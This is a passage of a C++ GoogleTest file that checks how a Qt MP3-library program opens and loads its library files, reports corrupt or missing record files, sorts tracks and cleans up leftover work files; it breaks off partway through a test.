// Library open, load and close, the progress box and the control lock, on a real offscreen
// main window with library file sets on disk.

#include "app/window/base.h"
#include "app/library/global.h"
#include "app/library/store/records.h"
#include "app/search/searches.h"
#include "app/settings/store.h"
#include "platform/fs/fs.h"
#include "platform/ini/ini.h"
#include "platform/listview/listview.h"
#include "platform/settings/settings.h"
#include "platform/shell/shell.h"
#include "platform/ui/ui.h"
#include "tests/support/library_support.h"
#include "tests/support/support.h"

#include <QAction>
#include <QComboBox>
#include <QCoreApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QTimer>
#include <QFile>
#include <QFileInfo>
#include <QGroupBox>
#include <QLineEdit>
#include <QListWidget>
#include <QMenuBar>
#include <QMenu>
#include <QProgressBar>
#include <QPushButton>

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <functional>
#include <optional>
#include <tuple>
#include <vector>
#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

using librarytest::FreeIdBytes;
using librarytest::RecordBytes;
using testsupport::NewScratchFolder;
using testsupport::ReadAll;
using testsupport::WriteAll;

namespace {

const QString kLF = QStringLiteral("\n");
const QString kCR = QStringLiteral("\r");

// The 13 fields of a test track.
QStringList Track(int n, const QString& folder) {
    return {QStringLiteral(" Artist %1 ").arg(n % 7), QStringLiteral(" Album %1 ").arg(n % 11), QString::number(n % 20),
            QStringLiteral(" Title %1 ").arg(n), QStringLiteral("03:%1").arg(n % 60, 2, 10, QLatin1Char('0')),
            QStringLiteral("2001"), QStringLiteral("Pop"), QStringLiteral("No"), folder,
            QStringLiteral("file%1.mp3").arg(n, 3, 10, QLatin1Char('0')), TrackIdText(n),
            QStringLiteral("01.02.2003 04:05:06"), QStringLiteral("12345")};
}

QByteArray FreeSlot(int id) { return RecordBytes(id, QString()); }

// The boxes shown, leaving out the "File not found" boxes of the list's first-row display:
// the loaded records name folders that do not exist on disk.
QVector<ui::script::Shown> Boxes() {
    QVector<ui::script::Shown> out;
    for (const ui::script::Shown& box : ui::script::History()) {
        if (!(box.kind == QStringLiteral("msgbox") && box.title == QStringLiteral("File not found"))) out << box;
    }
    return out;
}

ui::script::Shown LastBox() {
    const QVector<ui::script::Shown> boxes = Boxes();
    return boxes.isEmpty() ? ui::script::Shown() : boxes.last();
}

struct LibrarySet {
    QString dir, otl, records, freeIds;
};

LibrarySet WriteLibrary(const QByteArray& records, const QByteArray& freeIds, int albumCount, int idCount,
                        const QString& name = QStringLiteral("Lib.otl")) {
    LibrarySet s;
    s.dir = NewScratchFolder(QStringLiteral("lib"));
    const librarytest::LibraryFileSet set = librarytest::WriteLibraryFileSet(
        s.dir, s.dir + QStringLiteral("/music"), records, freeIds, albumCount, idCount, name);
    EXPECT_TRUE(set.written);
    s.otl = set.otl;
    s.records = set.records;
    s.freeIds = set.freeIds;
    return s;
}

class LibraryWindow : public ::testing::Test {
protected:
    void SetUp() override {
        ui::script::Enable();
        window = std::make_unique<Base>();
        window->show();
        librarytest::ResetLibraryGlobals();
    }
    void TearDown() override {
        window.reset();
        ui::script::Disable();
        librarytest::ResetLibraryGlobals();
    }
    listview::ListView& List() { return *window->MP3_List; }
    // Collects into `captured` the item texts shown while Label17 begins with `phase`.
    void CaptureItemTexts(const QString& phase) {
        captured = std::make_unique<QStringList>();
        QObject::connect(window->Label18, &CaptionLabel::CaptionSet, window.get(),
                         [this, phase](const QString& t) {
                             if (window->Label17->text().startsWith(phase)) captured->append(t);
                         });
    }
    std::unique_ptr<Base> window;
    std::unique_ptr<QStringList> captured;
};

TEST_F(LibraryWindow, LoadsSlotsIntoRowsWithItemTextOnEvery25thAndTheLast) {
    const QString folder = QStringLiteral("/music/Some Album");
    QByteArray records;
    for (int i = 1; i <= 100; ++i)
        records +=
            (i == 10 || i == 60 || i == 99) ? FreeSlot(i) : RecordBytes(i, JoinTrackRecord(Track(i, folder)));
    const LibrarySet lib = WriteLibrary(records, FreeIdBytes({60, 10, 99}), 97, 100);
    CaptureItemTexts(QStringLiteral("Reading Library File: "));

    window->OpenLibrary(lib.otl);

    EXPECT_EQ(List().Count(), 97);
    EXPECT_EQ(*captured, (QStringList{"Importing Track 25 from 97: file025.mp3", "Importing Track 50 from 97: file050.mp3",
                                      "Importing Track 75 from 97: file075.mp3",
                                      "Importing Track 100 from 97: file100.mp3"}));
    EXPECT_EQ(window->Label17->text(), QStringLiteral("Collecting Search Info: "));
    // Rows in record-file order; artist, album and title trimmed, the other fields as stored.
    EXPECT_EQ(List().RowTexts(1), (QStringList{"Artist 1", "Album 1", "1", "Title 1", "03:01", "2001", "Pop", "No",
                                               folder, "file001.mp3", "TRACK 1", "01.02.2003 04:05:06", "12345"}));
    EXPECT_EQ(List().SubItem(10, FieldId), QStringLiteral("TRACK 11"));
    // Globals, free IDs, counts.
    EXPECT_EQ(LibraryFile, lib.otl);
    EXPECT_EQ(LibraryFileName, QStringLiteral("Lib.otl"));
    EXPECT_EQ(LibraryTitle, QStringLiteral("Lib"));
    EXPECT_EQ(LibraryDataFolder, lib.dir);
    EXPECT_EQ(TrackRecordFile, lib.records);
    EXPECT_EQ(FreeIdFile, lib.freeIds);
    EXPECT_EQ(LibraryFolder, lib.dir + QStringLiteral("/music/"));
    EXPECT_EQ(QuarantineFolder, lib.dir + QStringLiteral("/music/Quarantaine"));
    EXPECT_TRUE(QFileInfo(QuarantineFolder).isDir());
    EXPECT_EQ(IdCount, 100);
    EXPECT_EQ(FreeIdCount, 3);
    EXPECT_EQ(FreeIds.mid(1), (QVector<qint32>{60, 10, 99}));
    EXPECT_EQ(ini::Read(lib.otl, "GENERAL", "LIB_FOLDER"), lib.dir + QStringLiteral("/music/"));
    // Nothing was rewritten: the load met no errors.
    EXPECT_EQ(ReadAll(lib.records), records);
    // The window afterwards.
    EXPECT_EQ(window->windowTitle(), QStringLiteral("Orvo's MP3 Tunarium - Lib"));
    EXPECT_EQ(List().SortKey(), FieldFolder);
    EXPECT_FALSE(List().Sorted());
    EXPECT_EQ(List().SelectedIndexes(), (QVector<int>{1}));
    EXPECT_TRUE(List().isVisible());
    EXPECT_TRUE(List().isEnabled());
    EXPECT_FALSE(window->ProgressBox->isVisible());
    EXPECT_FALSE(window->LibShield->isVisible());
    EXPECT_TRUE(window->mnu_Library->menuAction()->isEnabled());
    // Search lists hold the distinct trimmed names; the level-1 list shows the artists.
    EXPECT_EQ(ArtistList.Count(), 7);
    EXPECT_EQ(AlbumList.Count(), 11);
    EXPECT_EQ(TitleList.Count(), 97);
    EXPECT_EQ(window->ListSearchResult->count(), 7);
    EXPECT_EQ(window->LabelCount->text(), QStringLiteral("Match count: 7"));
    // Per-user settings.
    EXPECT_EQ(LastUsedLibrary, lib.otl);
    EXPECT_EQ(settings::GetSetting("OrvoTunarium", "Startup", "Last_Used_Lib"), lib.otl);
    EXPECT_EQ(settings::GetSetting("OrvoTunarium", "Folders", "Album"), lib.dir);
    EXPECT_TRUE(Boxes().isEmpty());
}

TEST_F(LibraryWindow, RowsAndSearchListsOfAsciiAndOtherNamesWhicheverWayTheLibraryIsOpened) {
    // Artist, album and title of each row: names repeated next to each other and apart, in
    // other letter cases, with blanks around them, beyond ASCII, and missing.
    const QStringList rows[] = {
        {"Abba", " Gold ", "Waterloo"},      {"ABBA", "Gold", "waterloo"},      {" abba ", "GOLD", "Waterloo "},
        {"Cher", "Believe", "Believe"},      {"Abba", "Arrival", "Dancing Queen"}, {"Ärzte", "Jazz ist anders", "Junge"},
        {"ÄRZTE", "JAZZ IST ANDERS", "junge"}, {"", "", ""},                    {"cher", "believe", "Strong Enough"},
    };
    QByteArray records;
    int id = 0;
    for (const QStringList& names : rows) {
        QStringList fields = Track(++id, QStringLiteral("/music/A"));
        fields[FieldArtist] = names.at(0);
        fields[FieldAlbum] = names.at(1);
        fields[FieldTitle] = names.at(2);
        fields[FieldGenre] = QStringLiteral(" Pop ");  // blanks kept outside the three names
        records += RecordBytes(id, JoinTrackRecord(fields));
    }
    const LibrarySet lib = WriteLibrary(records, QByteArray(), id, id);
    const QStringList artists = {"Abba", "Cher", "Ärzte"};
    const QStringList albums = {"Gold", "Believe", "Arrival", "Jazz ist anders"};
    const QStringList titles = {"Waterloo", "Believe", "Dancing Queen", "Junge", "Strong Enough"};

    for (const bool fromMenu : {false, true}) {
        SCOPED_TRACE(fromMenu ? "Library > Open" : "start-up");
        ArtistList.AddUnique(QStringLiteral("left over"));
        if (fromMenu) {
            ui::script::QueueFile(lib.otl);
            window->mnu_Library_Open_Click();
        } else {
            window->OpenLibrary(lib.otl);
        }
        ASSERT_EQ(List().Count(), id);
        // Rows of plain ASCII and of other characters are cut into cells alike.
        for (const int row : {3, 7}) {
            const QStringList cells = List().RowTexts(row);
            ASSERT_EQ(cells.size(), kTrackRecordFields);
            EXPECT_EQ(cells.mid(0, 4), (QStringList{row == 3 ? "abba" : "ÄRZTE", row == 3 ? "GOLD" : "JAZZ IST ANDERS",
                                                    QString::number(row), row == 3 ? "Waterloo" : "junge"}));
            EXPECT_EQ(cells.at(FieldGenre), QStringLiteral(" Pop "));
            EXPECT_EQ(cells.at(FieldFilename), QStringLiteral("file%1.mp3").arg(row, 3, 10, QLatin1Char('0')));
        }
        EXPECT_EQ(ArtistList.Items(), artists);
        EXPECT_EQ(AlbumList.Items(), albums);
        EXPECT_EQ(TitleList.Items(), titles);
        QStringList shown;
        for (int k = 0; k < window->ListSearchResult->count(); ++k) shown << window->ListSearchResult->text(k);
        EXPECT_EQ(shown, artists);
        // Names added afterwards still meet the loaded ones.
        AddUniqueArtist(QStringLiteral("CHER"));
        AddUniqueTitle(QStringLiteral("New Song"));
        EXPECT_EQ(ArtistList.Items(), artists);
        EXPECT_EQ(TitleList.Items(), titles + QStringList{"New Song"});
    }
}

// A column header clicked while no library is open leaves the list sorted by that column: the
// library opened then lists its rows as placing each at its sorted place did, by Folder and
// Filename (the load's sort column), rows equal in both by the clicked column, rows equal in all
// three in record-file order.
TEST_F(LibraryWindow, AListSortedBeforeTheLoadListsTheRowsInItsOrder) {
    const char* const titles[] = {"gamma", "alpha", "beta"};
    QByteArray records;
    struct Expected {
        QString folder, file, title;
        int id;
    };
    std::vector<Expected> expected;
    constexpr int kTracks = 90;
    for (int id = 1; id <= kTracks; ++id) {
        // Records of 15 folder and file pairs, in an order of their own, each pair with
        // several titles and each title more than once.
        const int k = id * 37 % kTracks;
        QStringList fields = Track(id, QStringLiteral("/m/f%1").arg(k % 3));
        fields[FieldFilename] = QStringLiteral("n%1.mp3").arg(k % 5);
        fields[FieldTitle] = QString::fromLatin1(titles[(k / 15) % 3]);
        records += RecordBytes(id, JoinTrackRecord(fields));
        expected.push_back({fields[FieldFolder], fields[FieldFilename], fields[FieldTitle], id});
    }
    std::stable_sort(expected.begin(), expected.end(), [](const Expected& a, const Expected& b) {
        return std::tie(a.folder, a.file, a.title) < std::tie(b.folder, b.file, b.title);
    });
    const LibrarySet lib = WriteLibrary(records, QByteArray(), kTracks, kTracks);
    window->MP3_List_ColumnClick(FieldTitle + 1);
    ASSERT_TRUE(List().Sorted());

    window->OpenLibrary(lib.otl);

    ASSERT_EQ(List().Count(), kTracks);
    for (int row = 1; row <= kTracks; ++row) {
        const Expected& e = expected[static_cast<size_t>(row - 1)];
        EXPECT_EQ(List().SubItem(row, FieldFolder) + '|' + List().SubItem(row, FieldFilename) + '|' +
                      List().SubItem(row, FieldTitle) + '|' + List().SubItem(row, FieldId),
                  e.folder + '|' + e.file + '|' + e.title + '|' + TrackIdText(e.id))
            << "row " << row;
    }
    EXPECT_TRUE(List().Sorted());
    EXPECT_EQ(List().SortKey(), FieldFolder);
    // The search names are in the rows' order as well, not in the record file's.
    QStringList titlesInRowOrder;
    for (const Expected& e : expected)
        if (!titlesInRowOrder.contains(e.title)) titlesInRowOrder << e.title;
    EXPECT_EQ(TitleList.Items(), titlesInRowOrder);
    // Nothing was rewritten: the rows keep their IDs.
    EXPECT_EQ(ReadAll(lib.records), records);
}

TEST_F(LibraryWindow, ARecordIsCutIntoTheSameCellsWhereverItHoldsCharactersBeyondAscii) {
    // The record of plain ASCII, then with an "é" in each field in turn (so at every distance
    // from the record's start and end), and records shorter than 16 bytes.
    const QStringList plain = {" Artist ", " Album ", "7", " Title ", "03:00", "2001", " Pop ", "No",
                               "/music/A", "f.mp3", "TRACK 1", "01.02.2003 04:05:06", "12345"};
    QVector<QStringList> cases = {plain};
    for (int field = 0; field < kTrackRecordFields; ++field) {
        QStringList fields = plain;
        fields[field].insert(fields[field].size() / 2, QStringLiteral("é"));
        cases << fields;
    }
    cases << QStringList{" a ", "", "", "", "", "", "", "", "", "", "", "", ""}
          << QStringList{" é ", "", "", "", "", "", "", "", "", "", "", "", ""}
          << QStringList{"", "", "", "", "", "", "", "", "", "", "", "", "é"};
    QByteArray records;
    for (int k = 0; k < cases.size(); ++k) records += RecordBytes(k + 1, JoinTrackRecord(cases.at(k)));
    const LibrarySet lib = WriteLibrary(records, QByteArray(), cases.size(), cases.size());

    window->OpenLibrary(lib.otl);

    ASSERT_EQ(List().Count(), cases.size());
    for (int k = 0; k < cases.size(); ++k) {
        QStringList expected = cases.at(k);
        for (const int trimmed : {FieldArtist, FieldAlbum, FieldTitle}) expected[trimmed] = expected[trimmed].trimmed();
        EXPECT_EQ(List().RowTexts(k + 1), expected) << "record " << k + 1;
    }
}

TEST_F(LibraryWindow, RecordsWithTooManyOrTooFewFields) {
    const QString folder = QStringLiteral("/music/X");
    QStringList fifteen = Track(1, folder);
    fifteen << QStringLiteral("extra one") << QStringLiteral("extra two");
    const QStringList eleven = Track(2, folder).mid(0, 11);
    QStringList refused = Track(3, folder);
    refused << QStringLiteral("more");
    const QByteArray records =
        RecordBytes(1, fifteen.join('|')) + RecordBytes(2, eleven.join('|')) + RecordBytes(3, refused.join('|'));
    const LibrarySet lib = WriteLibrary(records, QByteArray(), 3, 3);
    ui::script::QueueAnswer(ui::Yes);
    ui::script::QueueAnswer(ui::No);

    window->LoadLibraryFile(lib.otl);

    ASSERT_EQ(Boxes().size(), 2);
    const ui::script::Shown box = Boxes().at(0);
    EXPECT_EQ(box.title, QStringLiteral("Invalid MP3 Items"));
    EXPECT_EQ(box.buttons, ui::YesNo);
    EXPECT_EQ(box.icon, 0);
    const QString lfcr = kLF + kCR;
    const QString expected = QStringLiteral("Artist:  Artist 1 ") + lfcr + QStringLiteral("Album:  Album 1 ") + lfcr +
                             QStringLiteral("Track: 1") + lfcr + QStringLiteral("Title:  Title 1 ") + lfcr +
                             QStringLiteral("Time: 03:01") + lfcr + QStringLiteral("Year: 2001") + lfcr +
                             QStringLiteral("Genre: Pop") + lfcr + QStringLiteral("VA: No") + lfcr +
                             QStringLiteral("Folder: /music/X") + lfcr + QStringLiteral("Filename: file001.mp3") + lfcr +
                             QStringLiteral("ID: TRACK 1") + lfcr + QStringLiteral("Last Changed: 01.02.2003 04:05:06") +
                             lfcr + QStringLiteral("Filelength: 12345") + lfcr +
                             QStringLiteral("Unknown Item 1: extra one") + lfcr +
                             QStringLiteral("Unknown Item 2: extra two") + lfcr + kCR +
                             QStringLiteral("Do you accept the known items?");
    EXPECT_EQ(box.text, expected);
    // Yes: the row from the 13 known items; the short record leaves its last sub-items empty;
    // No: the record adds no row (and stays in the file).
    ASSERT_EQ(List().Count(), 2);
    EXPECT_EQ(List().SubItem(1, FieldFilelength), QStringLiteral("12345"));
    EXPECT_EQ(List().SubItem(2, FieldId), QStringLiteral("TRACK 2"));
    EXPECT_EQ(List().SubItem(2, FieldLastChanged), QString());
    EXPECT_EQ(List().SubItem(2, FieldFilelength), QString());
    EXPECT_EQ(ReadAll(lib.records), records);
}

TEST_F(LibraryWindow, AFieldHoldingTheSeparatorKeepsItsTrack) {
    QStringList fields = Track(1, QStringLiteral("/music/AC|DC/Back in Black"));
    fields[FieldArtist] = QStringLiteral("AC|DC");
    const LibrarySet lib = WriteLibrary(RecordBytes(1, JoinTrackRecord(fields)), QByteArray(), 1, 1);
    window->LoadLibraryFile(lib.otl);
    EXPECT_TRUE(Boxes().isEmpty());
    ASSERT_EQ(List().Count(), 1);
    EXPECT_EQ(List().Text(1), QString::fromUtf8("AC\u00A6DC"));
    EXPECT_EQ(List().SubItem(1, FieldFilename), QStringLiteral("file001.mp3"));
}

TEST_F(LibraryWindow, CompanionFilesThatAreNotOursAreAnOpenLibraryFailure) {
    struct Case {
        const char* name;
        std::function<void(LibrarySet&)> spoil;
    };
    const QByteArray notes = "my notes, not a library\n";
    const Case cases[] = {
        {"record file is a folder", [](LibrarySet& s) { QFile::remove(s.records); QDir().mkpath(s.records); }},
        {"record file is someone's text", [&](LibrarySet& s) { WriteAll(s.records, notes); }},
        {"free-ID file is someone's text", [&](LibrarySet& s) { WriteAll(s.freeIds, notes); }},
        {"no record file named", [](LibrarySet& s) { ini::Write(s.otl, "GENERAL", "ALBUMLIB_NAME", ""); }},
        {"both name one file", [](LibrarySet& s) { ini::Write(s.otl, "GENERAL", "FREEID_NAME", s.records); }},
        {"record file names the library file", [](LibrarySet& s) { ini::Write(s.otl, "GENERAL", "ALBUMLIB_NAME", s.otl); }},
        {"dangling link", [](LibrarySet& s) {
             QFile::remove(s.freeIds);
             QFile::link(s.dir + QStringLiteral("/elsewhere/created-by-link"), s.freeIds);
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ui::script::Clear();
        LibrarySet lib = WriteLibrary(RecordBytes(1, JoinTrackRecord(Track(1, "/m"))), QByteArray(), 1, 1);
        QDir().mkpath(lib.dir + QStringLiteral("/elsewhere"));
        c.spoil(lib);
        const QByteArray otlBefore = ReadAll(lib.otl);
        const QByteArray recordsBefore = ReadAll(lib.records);
        const QByteArray freeBefore = ReadAll(lib.freeIds);
        const QStringList filesBefore = QDir(lib.dir).entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot);

        window->OpenLibrary(lib.otl);

        ASSERT_EQ(Boxes().size(), 1);
        const ui::script::Shown box = LastBox();
        EXPECT_EQ(box.title, QStringLiteral("Open Library Failure"));
        EXPECT_EQ(box.icon, ui::Exclamation);
        EXPECT_EQ(box.buttons, ui::OKOnly);
        const QString crlf = kCR + kLF;
        EXPECT_EQ(box.text, QStringLiteral("An error occured whilst trying to open the initial Library.") + crlf +
                                QStringLiteral("Please try again later.") + crlf + kLF +
                                QStringLiteral("If this error occurs always for this Library,") + crlf +
                                QStringLiteral("then most certainly the Library file is corrupt.") + crlf +
                                QStringLiteral("If so, you better remove that library.") + crlf +
                                QStringLiteral("(menu function 'Library > Delete...')") + crlf +
                                QStringLiteral("Then rebuild it again.") + crlf +
                                QStringLiteral("(menu function 'Library > New')"));
        // No library open, nothing written, created or removed.
        EXPECT_TRUE(LibraryFile.isEmpty());
        EXPECT_TRUE(TrackRecordFile.isEmpty());
        EXPECT_EQ(IdCount, 0);
        EXPECT_EQ(List().Count(), 0);
        // No library is open: the caption names the program alone.
        EXPECT_EQ(window->windowTitle(), QStringLiteral("Orvo's MP3 Tunarium"));
        EXPECT_TRUE(window->mnu_Library->menuAction()->isEnabled());
        EXPECT_TRUE(MenuRefreshPending);
        EXPECT_EQ(ReadAll(lib.otl), otlBefore);
        EXPECT_EQ(ReadAll(lib.records), recordsBefore);
        EXPECT_EQ(ReadAll(lib.freeIds), freeBefore);
        EXPECT_EQ(QDir(lib.dir).entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot), filesBefore);
        EXPECT_FALSE(QFileInfo::exists(lib.dir + QStringLiteral("/elsewhere/created-by-link")));
        EXPECT_FALSE(QFileInfo::exists(lib.dir + QStringLiteral("/music/Quarantaine")));
    }
}

// A library whose record files are not here: made in another home (its data folder is not on this
// computer), missing from a data folder that is here though the library counts tracks, or kept in
// a folder this user may not read. The box says that and names the record file; it neither calls
// the library corrupt nor advises removing it, and nothing is written or made. The caption names
// the program alone.
TEST_F(LibraryWindow, ALibraryWhoseRecordFilesAreNotHereIsSaidSoAndLeftAsItIs) {
    const QByteArray records = RecordBytes(1, JoinTrackRecord(Track(1, QStringLiteral("/m"))));
    const auto expectNotHere = [&](const LibrarySet& lib, const QString& reason) {
        const QStringList filesBefore = QDir(lib.dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
        const QByteArray otlBefore = ReadAll(lib.otl);
        ui::script::Clear();
        window->OpenLibrary(lib.otl);
        EXPECT_TRUE(LibraryFile.isEmpty());
        EXPECT_EQ(List().Count(), 0);
        EXPECT_EQ(window->windowTitle(), QStringLiteral("Orvo's MP3 Tunarium"));
        const QVector<ui::script::Shown> shown = Boxes();
        ASSERT_EQ(shown.size(), 1);
        EXPECT_EQ(shown.at(0).title, QStringLiteral("Open Library Failure"));
        const QString& text = shown.at(0).text;
        EXPECT_TRUE(text.contains(lib.records)) << text.toStdString();
        EXPECT_TRUE(text.contains(QStringLiteral("made by another account or on another computer"))) << text.toStdString();
        EXPECT_TRUE(text.contains(reason)) << text.toStdString();
        EXPECT_FALSE(text.contains(QStringLiteral("corrupt"))) << text.toStdString();
        EXPECT_FALSE(text.contains(QStringLiteral("Delete"))) << text.toStdString();
        EXPECT_EQ(ReadAll(lib.otl), otlBefore);
        EXPECT_EQ(QDir(lib.dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), filesBefore);
    };
    {
        SCOPED_TRACE("made in another home: its data folder is not here");
        LibrarySet lib = WriteLibrary(records, QByteArray(), 1, 1);
        // The library file on a disk of its own; the home that made it is not on this computer.
        const QString disk = NewScratchFolder(QStringLiteral("disk"));
        ASSERT_TRUE(QFile::rename(lib.otl, disk + QStringLiteral("/Tunes.otl")));
        ASSERT_TRUE(QDir(lib.dir).removeRecursively());
        lib.otl = disk + QStringLiteral("/Tunes.otl");
        expectNotHere(lib, QString::fromLocal8Bit(std::strerror(ENOENT)));
        EXPECT_FALSE(QFileInfo::exists(lib.dir));
        EXPECT_EQ(QDir(disk).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), QStringList{"Tunes.otl"});
    }
    {
        SCOPED_TRACE("a data folder of the same name here, without the record file");
        const LibrarySet lib = WriteLibrary(records, QByteArray(), 1, 1);
        ASSERT_TRUE(QFile::remove(lib.records));
        expectNotHere(lib, QString::fromLocal8Bit(std::strerror(ENOENT)));
        EXPECT_FALSE(QFileInfo::exists(lib.records));
    }
    {
        SCOPED_TRACE("another account's data folder");
        const LibrarySet lib = WriteLibrary(records, QByteArray(), 1, 1);
        const QString data = lib.dir + QStringLiteral("/data");
        ASSERT_TRUE(QDir().mkpath(data));
        const QString kept = data + QStringLiteral("/Trackfile001.tri");
        ASSERT_TRUE(QFile::rename(lib.records, kept));
        ini::Write(lib.otl, "GENERAL", "ALBUMLIB_NAME", kept);
        LibrarySet there = lib;
        there.records = kept;
        // Root reads any folder: the library is opened as another user then, in a process of
        // its own; any other user is kept out by the folder's mode itself.
        const bool root = ::geteuid() == 0;
        const unsigned user = root ? 65534 : 0;
        std::optional<testsupport::TreeGivenToUser> given;
        if (root) {
            given.emplace(lib.dir, user);
            ASSERT_TRUE(given->ok());
            ASSERT_EQ(::chown(QFile::encodeName(data).constData(), 0, 0), 0);
        }
        ASSERT_EQ(::chmod(QFile::encodeName(data).constData(), root ? 0700 : 0), 0);
        const int result = testsupport::RunInChild(
            [&] {
                window->hide();
                expectNotHere(there, QString::fromLocal8Bit(std::strerror(EACCES)));
                return ::testing::Test::HasFailure() ? 1 : 0;
            },
            user);
        ::chmod(QFile::encodeName(data).constData(), 0700);
        EXPECT_EQ(result, 0) << "the box, the caption or the files were not as they should be (see the child's output)";
    }
}

TEST_F(LibraryWindow, MissingRecordFilesAreCreatedEmpty) {
    LibrarySet lib = WriteLibrary(QByteArray(), QByteArray(), 0, 0);
    QFile::remove(lib.records);
    QFile::remove(lib.freeIds);
    ArtistList.AddUnique(QStringLiteral("left over"));
    window->LoadLibraryFile(lib.otl);
    EXPECT_TRUE(Boxes().isEmpty());
    EXPECT_EQ(LibraryFile, lib.otl);
    EXPECT_TRUE(QFileInfo(lib.records).isFile());
    EXPECT_EQ(QFileInfo(lib.records).size(), 0);
    EXPECT_TRUE(QFileInfo(lib.freeIds).isFile());
    EXPECT_EQ(List().Count(), 0);
    EXPECT_EQ(List().SelectedItem(), 0);
    EXPECT_EQ(ArtistList.Count(), 0);
}

// A command killed while it replaced one of the library's files leaves its work file (the
// program's mark, the key of the file's name and a random part) beside it; the load takes
// those away, and nothing else: never a user's file for its name, nor a work file of the old
// "name.~abc123" form, which a user's file may have.
TEST_F(LibraryWindow, TheLoadRemovesWorkFilesAKilledCommandLeftBesideTheLibrarysFiles) {
    using librarytest::WorkName;
    LibrarySet lib = WriteLibrary(RecordBytes(1, Track(1, "/m").join('|')), QByteArray(), 1, 1);
    const QStringList gone = {WorkName("Lib.otl"), WorkName("Trackfile001.tri", "ZZZZZZZZ"),
                              WorkName("IDfile001.tri", "00000000")};
    const QStringList kept = {
        "Lib.otl.~a1B2c3",                   // the old form, or the user's
        "Lib.otl.~backup",                   // the user's
        WorkName("Lib.otl", "a1B2c3D"),      // seven characters
        WorkName("Lib.otl", "a1B2-3D4"),     // not letters and digits only
        WorkName("Trackfile002.tri"),        // beside no file of this library
        WorkName("Other.otl"),               // the same
        "Lib.otl.backup",                    // the user's copies
        "IDfile001.tri.old001",
        "notes.txt",
    };
    for (const QString& name : gone + kept) ASSERT_TRUE(WriteAll(lib.dir + "/" + name, "x")) << name.toStdString();
    // Only regular files go: a folder or a link of such a name stays, and so does what a link names.
    ASSERT_TRUE(QDir().mkdir(lib.dir + "/" + WorkName("Lib.otl", "Folder00")));
    ASSERT_TRUE(WriteAll(lib.dir + "/target.mp3", "music"));
    ASSERT_TRUE(QFile::link(lib.dir + "/target.mp3", lib.dir + "/" + WorkName("IDfile001.tri", "L1nk0000")));

    window->LoadLibraryFile(lib.otl);
    EXPECT_EQ(LibraryFile, lib.otl);
    EXPECT_EQ(List().Count(), 1);
    for (const QString& name : gone) EXPECT_FALSE(QFileInfo::exists(lib.dir + "/" + name)) << name.toStdString();
    for (const QString& name : kept) EXPECT_EQ(ReadAll(lib.dir + "/" + name), "x") << name.toStdString();
    EXPECT_TRUE(QFileInfo(lib.dir + "/" + WorkName("Lib.otl", "Folder00")).isDir());
    EXPECT_TRUE(QFileInfo(lib.dir + "/" + WorkName("IDfile001.tri", "L1nk0000")).isSymLink());
    EXPECT_EQ(ReadAll(lib.dir + "/target.mp3"), "music");
}

// An Import or Add MP3 killed while it copied a track into the quarantine folder leaves the
// copy's work file there (on a filesystem where files cannot be written without a name). The
// load takes it away: beside its file, removed; a copy whose file never got there, into the
// trash. Other names stay, a user's "a2.mp3.~abc123" too.
TEST_F(LibraryWindow, TheLoadTakesCopiesAKilledImportLeftOutOfTheQuarantineFolder) {
    using librarytest::WorkName;
    LibrarySet lib = WriteLibrary(RecordBytes(1, Track(1, "/m").join('|')), QByteArray(), 1, 1);
    const QString quarantine = lib.dir + "/music/Quarantaine";
    ASSERT_TRUE(QDir().mkpath(quarantine));
    ASSERT_TRUE(WriteAll(quarantine + "/placed.mp3", "the whole copy"));
    ASSERT_TRUE(WriteAll(quarantine + "/" + WorkName("placed.mp3", "Ab12Cd34"), "a cut copy"));
    ASSERT_TRUE(WriteAll(quarantine + "/" + WorkName("cut.MP3", "zz99ZZ00"), "a cut copy"));
    const QStringList kept = {"notes.txt.~a1B2c3", "cut.mp3.~abc", "cut.mp3.backup", "placed.mp3.~abc123",
                              "a2.mp3.~abc123"};
    for (const QString& name : kept) ASSERT_TRUE(WriteAll(quarantine + "/" + name, "x")) << name.toStdString();
    const QString dataHome = QFile::decodeName(qgetenv("XDG_DATA_HOME"));
    ASSERT_FALSE(dataHome.isEmpty());

    window->LoadLibraryFile(lib.otl);
    EXPECT_EQ(LibraryFile, lib.otl);
    QStringList expected = kept + QStringList{"placed.mp3"};
    expected.sort();
    EXPECT_EQ(QDir(quarantine).entryList(QDir::Files | QDir::Hidden, QDir::Name), expected);
    EXPECT_EQ(ReadAll(quarantine + "/placed.mp3"), "the whole copy");
    EXPECT_EQ(ReadAll(dataHome + "/Trash/files/" + WorkName("cut.MP3", "zz99ZZ00")), "a cut copy");
}

TEST_F(LibraryWindow, UntrustworthyFreeIdsAreDroppedAndTheLibraryResorted) {
    // Slots: 1 used, 2 free, 3 used, 4 free, 5 used, 6 used. The free-ID list names a slot in
    // use (3) and one free slot twice (2).
    const QString folder = QStringLiteral("/music/A");
    auto rec = [&](int id, int n, const QString& f) {
        QStringList t = Track(n, f);
        t[FieldId] = TrackIdText(id);
        return RecordBytes(id, JoinTrackRecord(t));
    };
    const QByteArray records = rec(1, 4, "/music/B") + FreeSlot(2) + rec(3, 3, folder) + FreeSlot(4) +
                               rec(5, 1, "/music/B") + rec(6, 2, folder);
    const LibrarySet lib = WriteLibrary(records, FreeIdBytes({3, 2, 2}), 3, 6);

    window->LoadLibraryFile(lib.otl);

    // The re-sort rewrote the set: records 1..4 in folder and file-name order, no free IDs.
    ASSERT_EQ(List().Count(), 4);
    EXPECT_EQ(IdCount, 4);
    EXPECT_EQ(FreeIdCount, 0);
    EXPECT_EQ(ReadAll(lib.freeIds), QByteArray());
    EXPECT_EQ(ini::Read(lib.otl, "GENERAL", "ID_COUNT"), QStringLiteral("4"));
    EXPECT_EQ(ini::Read(lib.otl, "GENERAL", "ALBUM_COUNT"), QStringLiteral("4"));
    const QStringList expectedFiles = {"file002.mp3", "file003.mp3", "file001.mp3", "file004.mp3"};
    QByteArray expectedRecords;
    for (int i = 1; i <= 4; ++i) {
        EXPECT_EQ(List().SubItem(i, FieldFilename), expectedFiles.at(i - 1));
        EXPECT_EQ(List().SubItem(i, FieldId), TrackIdText(i));
